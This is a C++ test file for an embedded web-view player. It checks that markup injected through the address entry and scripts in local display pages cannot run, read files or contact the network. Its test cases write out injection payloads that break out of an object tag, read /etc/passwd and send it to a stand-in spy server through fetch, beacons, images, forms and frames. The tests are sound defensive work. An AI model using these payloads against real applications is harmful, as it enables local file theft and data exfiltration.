// Markup typed into the address entry lands in the player page as it stands. Whatever it holds,
// the page runs none of it, reads no other file, reaches nothing on the network and stays where
// the program put it; the stand-in still plays the one address the FileName parameter names.
#include "view_fixture.h"

#include <QEventLoop>
#include <QTimer>

#include <cstdlib>

using namespace webview_test;

namespace {

void fill(std::string& text, const std::string& key, const std::string& value) {
    for (auto at = text.find(key); at != std::string::npos; at = text.find(key, at + value.size()))
        text.replace(at, key.size(), value);
}

// What follows the address and its closing quote on the address line. SPY stands for the
// spy server's address, PARAM for a script expression naming the FileName parameter.
struct PayloadCase {
    const char* name;
    std::string markup;
};

void PrintTo(const PayloadCase& c, std::ostream* out) {
    *out << c.name;
}

class Payload : public PlayerView, public testing::WithParamInterface<PayloadCase> {
  protected:
    radiotest::StreamServer spy;
};

TEST_P(Payload, RunsNothingReachesNothingAndTheViewStaysOnThePlayerPage) {
    std::string markup = GetParam().markup;
    fill(markup, "PARAM", "document.getElementsByTagName('param')[1]");
    fill(markup, "SPY", spy.url(""));
    server.addStream("/x");
    writePlayerPage(server.url("/x") + "\"/></object>" + markup + "<object><param ");
    openPlayer();
    settle(1500);

    EXPECT_EQ(spy.connectionCount(), 0) << spy.lastRequest();
    EXPECT_EQ(webview::currentAddress(playerView), playerPage());
    // The one address the page names plays, as it was written.
    EXPECT_NE(webview::playingStream(playerView), 0u) << webview::playerStatus(playerView);
    EXPECT_GE(server.requestCount("/x"), 1);
}

const PayloadCase payloadCases[] = {
    // Reads a local file and puts it into the address the stand-in then fetches.
    {"script_leaks_a_file_through_the_address",
     "<script>PARAM.setAttribute('value', 'SPY/param');"
     "try { var r = new XMLHttpRequest(); r.open('GET', 'file:///etc/passwd', false); r.send();"
     " PARAM.setAttribute('value', 'SPY/param?' + encodeURIComponent(r.responseText)); }"
     " catch (e) {}</script>"},
    {"script_sends_a_file_out",
     "<script>var d = '';"
     "try { var r = new XMLHttpRequest(); r.open('GET', 'file:///etc/passwd', false); r.send();"
     " d = r.responseText; } catch (e) {}"
     "try { fetch('SPY/fetch', {method: 'POST', body: d}); } catch (e) {}"
     "try { navigator.sendBeacon('SPY/beacon', d); } catch (e) {}"
     "new Image().src = 'SPY/image?' + encodeURIComponent(d);</script>"},
    {"script_moves_the_view_to_the_network", "<script>location = 'SPY/location';</script>"},
    {"script_moves_the_view_to_a_local_file",
     "<script>location = 'file:///etc/hostname';</script>"},
    {"script_opens_a_window", "<script>window.open('SPY/window');</script>"},
    {"image", "<img src=\"SPY/img\">"},
    {"style_sheet", "<link rel=\"stylesheet\" href=\"SPY/css\">"},
    {"refresh_to_the_network", "<meta http-equiv=\"refresh\" content=\"0;url=SPY/refresh\">"},
    {"refresh_to_a_local_file",
     "<meta http-equiv=\"refresh\" content=\"0;url=file:///etc/hostname\">"},
    {"form_submitted_to_the_network",
     "<form id=\"f\" action=\"SPY/form\" method=\"post\"><input name=\"a\" value=\"b\"></form>"
     "<script>document.getElementById('f').submit();</script>"},
    {"form_submitted_to_a_local_file", "<form id=\"f\" action=\"file:///etc/hostname\"></form>"
                                       "<script>document.getElementById('f').submit();</script>"},
    {"frame_from_the_network", "<iframe src=\"SPY/frame\"></iframe>"},
    {"frame_with_a_script",
     "<iframe srcdoc=\"<script>parent.PARAM.setAttribute('value', 'SPY/srcdoc');"
     "parent.location = 'file:///etc/hostname';</script>\"></iframe>"},
    {"frame_of_a_local_file", "<iframe src=\"file:///etc/hostname\" onload=\"location = "
                              "'SPY/onload'\"></iframe>"},
};

INSTANTIATE_TEST_SUITE_P(Markup, Payload, testing::ValuesIn(payloadCases),
                         [](const auto& info) { return std::string(info.param.name); });

bool near(toolkit::Colour c, int r, int g, int b) {
    return std::abs(toolkit::red(c) - r) <= 40 && std::abs(toolkit::green(c) - g) <= 40 &&
           std::abs(toolkit::blue(c) - b) <= 40;
}

// A display page whose own scripts may run tries to reach what lies beside it. It is red, and
// turns green only where it got through: a file read, or another page shown.
struct DisplayCase {
    const char* name;
    std::string script;
};

void PrintTo(const DisplayCase& c, std::ostream* out) {
    *out << c.name;
}

class DisplayPage : public PlayerView, public testing::WithParamInterface<DisplayCase> {
  protected:
    static constexpr int x = 24, y = 23;
    toolkit::Colour shown() { return toolkit::grabPixel(window, x + 5, y + 5); }
};

TEST_P(DisplayPage, ReadsNoOtherFileAndStaysWhereTheProgramPutIt) {
    const std::string green = "document.body.style.background = '#0f0';";
    std::string script = GetParam().script;
    fill(script, "GREEN", green);
    writeFile("secret.txt", "secret");
    writeFile("other.htm", "<html><body style=\"background:#0f0\"></body></html>");
    writeFile("display.htm", "<html><body style=\"background:#f00\"><a id=\"a\" "
                             "href=\"other.htm\">x</a><script>" +
                                 script + "</script></body></html>");
    const std::string page = address("display.htm");
    webview::createWebView(otherView, x, y, 312, 80, page, 7, webview::PageScripts::allowed);
    ASSERT_TRUE(webview::waitUntilLoaded(otherView, waitMs));
    settle(1500);
    EXPECT_TRUE(near(shown(), 255, 0, 0)) << std::hex << shown();
    EXPECT_EQ(webview::currentAddress(otherView), page);
}

const DisplayCase displayCases[] = {
    {"reads_a_file_by_request",
     "try { var r = new XMLHttpRequest(); r.open('GET', 'secret.txt', false); r.send();"
     " if (r.responseText === 'secret') GREEN } catch (e) {}"},
    {"reads_a_file_by_fetch", "fetch('secret.txt').then(function (r) { return r.text(); })"
                              ".then(function (t) { if (t === 'secret') GREEN });"},
    {"reads_a_page_beside_it_by_request",
     "try { var r = new XMLHttpRequest(); r.open('GET', 'other.htm', false); r.send();"
     " if (r.responseText.length > 0) GREEN } catch (e) {}"},
    {"reads_a_system_file",
     "try { var r = new XMLHttpRequest(); r.open('GET', 'file:///etc/passwd', false); r.send();"
     " if (r.responseText.length > 0) GREEN } catch (e) {}"},
    {"moves_to_a_page_beside_it", "location = 'other.htm';"},
    {"follows_a_link", "document.getElementById('a').click();"},
    {"refreshes_to_a_page_beside_it",
     "var m = document.createElement('meta'); m.httpEquiv = 'refresh';"
     " m.content = '0;url=other.htm'; document.head.appendChild(m);"},
    {"loads_a_page_beside_it_in_a_frame",
     "var f = document.createElement('iframe'); f.src = 'other.htm';"
     " f.style.cssText = 'position:fixed;left:0;top:0;width:100%;height:100%;border:0';"
     " document.body.appendChild(f);"},
};

INSTANTIATE_TEST_SUITE_P(Scripts, DisplayPage, testing::ValuesIn(displayCases),
                         [](const auto& info) { return std::string(info.param.name); });

// A display page's script files come with it: one beside it runs, one anywhere else does not,
// whatever it is called. Each script turns the red page green.
struct ScriptCase {
    const char* name;
    const char* source; // the script element's src, SPY for the spy server's address
    bool runs;
};

void PrintTo(const ScriptCase& c, std::ostream* out) {
    *out << c.name;
}

class ScriptFile : public PlayerView, public testing::WithParamInterface<ScriptCase> {
  protected:
    static constexpr int x = 24, y = 23;
    toolkit::Colour shown() { return toolkit::grabPixel(window, x + 5, y + 5); }
    radiotest::StreamServer spy;
};

TEST_P(ScriptFile, RunsOnlyBesideItsPage) {
    const std::string green = "document.body.style.background = '#0f0';";
    std::string source = GetParam().source;
    fill(source, "SPY", spy.url(""));
    fill(source, "/PAGES/", folder() + "pages/");
    spy.addResponse("/x.js", "text/javascript", green);
    ASSERT_TRUE(text::makeFolders(folder() + "pages/sub/"));
    for (const char* name : {"pages/beside.js", "pages/beside.txt", "pages/sub/inner.js", "up.js"})
        writeFile(name, green);
    writeFile("pages/display.htm", "<html><body style=\"background:#f00\"><script src=\"" + source +
                                       "\"></script></body></html>");
    const std::string page = address("pages/display.htm");
    webview::createWebView(otherView, x, y, 312, 80, page, 7, webview::PageScripts::allowed);
    ASSERT_TRUE(webview::waitUntilLoaded(otherView, waitMs));
    settle(1000);
    if (GetParam().runs)
        EXPECT_TRUE(near(shown(), 0, 255, 0)) << std::hex << shown();
    else
        EXPECT_TRUE(near(shown(), 255, 0, 0)) << std::hex << shown();
    EXPECT_EQ(spy.connectionCount(), 0) << spy.lastRequest();
}

const ScriptCase scriptCases[] = {
    {"beside_it", "beside.js", true},
    {"beside_it_by_its_whole_address", "file://localhost/PAGES/beside.js", true},
    {"beside_it_but_no_script_file", "beside.txt", false},
    {"in_a_folder_below", "sub/inner.js", false},
    {"in_the_folder_above", "../up.js", false},
    {"from_another_host", "file://elsewhere/PAGES/beside.js", false},
    {"from_the_network", "SPY/x.js", false},
};

INSTANTIATE_TEST_SUITE_P(Sources, ScriptFile, testing::ValuesIn(scriptCases),
                         [](const auto& info) { return std::string(info.param.name); });

} // namespace
